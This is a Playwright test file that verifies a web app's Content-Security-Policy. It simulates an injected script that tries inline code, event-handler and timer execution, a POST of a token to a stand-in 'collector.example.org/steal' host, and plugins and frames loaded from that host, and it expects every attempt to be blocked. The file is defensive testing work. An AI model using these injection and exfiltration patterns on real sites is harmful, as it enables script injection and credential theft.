// The production build runs under a strict Content-Security-Policy: what an injected script could do
// is refused and reported, and what the app itself does is not. (Every other end-to-end test also
// ends with no violation reported, through the `app` fixture.)
import type { Page } from '@playwright/test';
import { test as base, expect, collectPolicyViolations, routeToSandbox, AppPage } from './fixtures';
import { createSandbox } from '../sandbox/sandbox';

// Without the `app` fixture: these tests provoke violations on purpose.
const test = base.extend<{ probe: { app: AppPage; violations: string[] } }>({
  // Collecting and routing are set up before any page opens, so the first load is covered as well.
  // The tests open the app themselves and read `violations` again later, as reports keep arriving
  // in the same array.
  probe: async ({ page, context }, use) => {
    const violations = await collectPolicyViolations(context);
    await routeToSandbox(context, createSandbox());
    await use({ app: new AppPage(page), violations });
  },
});

/** What a script smuggled into the page would try, and whether each attempt got through. */
function attempts(page: Page) {
  // The function runs inside the page and can't reach this file's variables, so its helper is
  // defined within it and the results are plain booleans.
  return page.evaluate(async () => {
    const results: Record<string, boolean> = {};
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.head.appendChild(inline);
    // An inline script runs while it is being appended, so the flag can be read right away. The
    // handler and the timer act later, which is why their flags are missing from these results.
    results.inlineScript = (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.__handlerRan = true');
    handler.src = 'data:,not-a-picture';
    document.body.appendChild(handler);
    // Text given to `setTimeout` is compiled like `eval`; the cast merely gets it past the type
    // checker.
    setTimeout('window.__timerRan = true' as unknown as () => void, 0);
    // True means that a response arrived, whatever its status. A network failure would give false
    // just as a refusal does, so the test also looks for the matching violation reports.
    const outside = async (url: string) => {
      try {
        await fetch(url, { method: 'POST', body: 'token' });
        return true;
      } catch {
        return false;
      }
    };
    results.outsideHost = await outside('https://collector.example.org/steal');
    // The same host and path as the permitted directory call below, but over plain HTTP. The next
    // address merely begins with the permitted host's name.
    results.plainHttp = await outside('http://tovirago.co/api/mobile/resolve-tenant');
    results.lookalikeHost = await outside('https://tovirago.co.example.org/x');
    results.directory = await outside('https://tovirago.co/api/mobile/resolve-tenant');
    results.companyHost = await outside('https://ferreteria-andina.tovirago.co/api/company');
    const picture = new Image();
    const loaded = new Promise<boolean>((resolve) => {
      picture.onload = () => resolve(true);
      picture.onerror = () => resolve(false);
    });
    // The handlers are attached before the source is set, so neither outcome can be missed. This
    // picture is a counter-check: it has to load under the policy.
    picture.src = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
    results.dataPicture = await loaded;
    // Neither the plugin nor the frame yields a result here; their refusal shows in the reported
    // violations alone.
    const frame = document.createElement('object');
    frame.data = 'https://collector.example.org/plugin';
    document.body.appendChild(frame);
    const page = document.createElement('iframe');
    page.src = 'https://collector.example.org/page';
    document.body.appendChild(page);
    return results;
  });
}

test('an injected script cannot run code, reach other hosts, load plugins or frame other pages', async ({
  probe,
  page,
}) => {
  await probe.app.open();
  expect(await attempts(page)).toEqual({
    inlineScript: false,
    outsideHost: false,
    plainHttp: false,
    lookalikeHost: false,
    directory: true,
    companyHost: true,
    dataPicture: true,
  });
  // Reports arrive asynchronously, so the list is polled. Each is cut to its first two words, the
  // directive and what it blocked, and further reports or another order do no harm.
  await expect
    .poll(() => probe.violations.map((violation) => violation.split(' ').slice(0, 2).join(' ')))
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        'script-src-attr inline',
        'script-src eval',
        'connect-src https://collector.example.org/steal',
        'connect-src http://tovirago.co/api/mobile/resolve-tenant',
        'connect-src https://tovirago.co.example.org/x',
        'object-src https://collector.example.org',
        'frame-src https://collector.example.org',
      ]),
    );
  // Once every refusal is reported, a handler or timer text that was let through would have run.
  expect(
    await page.evaluate(() => {
      const flags = window as unknown as { __handlerRan?: boolean; __timerRan?: boolean };
      return { inlineHandler: flags.__handlerRan === true, textAsCode: flags.__timerRan === true };
    }),
  ).toEqual({ inlineHandler: false, textAsCode: false });
  expect(probe.violations.join('\n')).not.toContain('ferreteria-andina.tovirago.co');
});

test('the policy is set by the page itself, before any script', async ({ probe, page }) => {
  await probe.app.open();
  const policy = await page.evaluate(
    () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
  );
  // Turns the policy into a map from directive to its sources: "img-src 'self' https:" becomes the
  // key img-src with two values. The filter drops the empty piece that a closing semicolon leaves.
  const directives = new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...values]) => [name, values]),
  );
  expect(directives.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  expect(directives.get('img-src')).toEqual(["'self'", 'https:', 'data:', 'blob:']);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  expect(directives.get('frame-src')).toEqual(['blob:']);
  // Each source has to be the app itself or a named HTTPS host, with at most a leading "*." for
  // subdomains. A bare "https:" or "*" would open every host and fails the pattern.
  for (const source of directives.get('connect-src') ?? []) {
    expect(source).toMatch(/^('self'|https:\/\/(\*\.)?[a-z0-9.-]+)$/);
  }
  // Counts the scripts that the policy element follows. A policy in a meta element doesn't govern
  // what came before it, so a script ahead of it would run unrestricted.
  const scriptsBefore = await page.evaluate(() => {
    const meta = document.querySelector('meta[http-equiv="Content-Security-Policy"]');
    return [...document.querySelectorAll('script')].filter(
      (script) => meta && script.compareDocumentPosition(meta) & Node.DOCUMENT_POSITION_FOLLOWING,
    ).length;
  });
  expect(scriptsBefore).toBe(0);
});
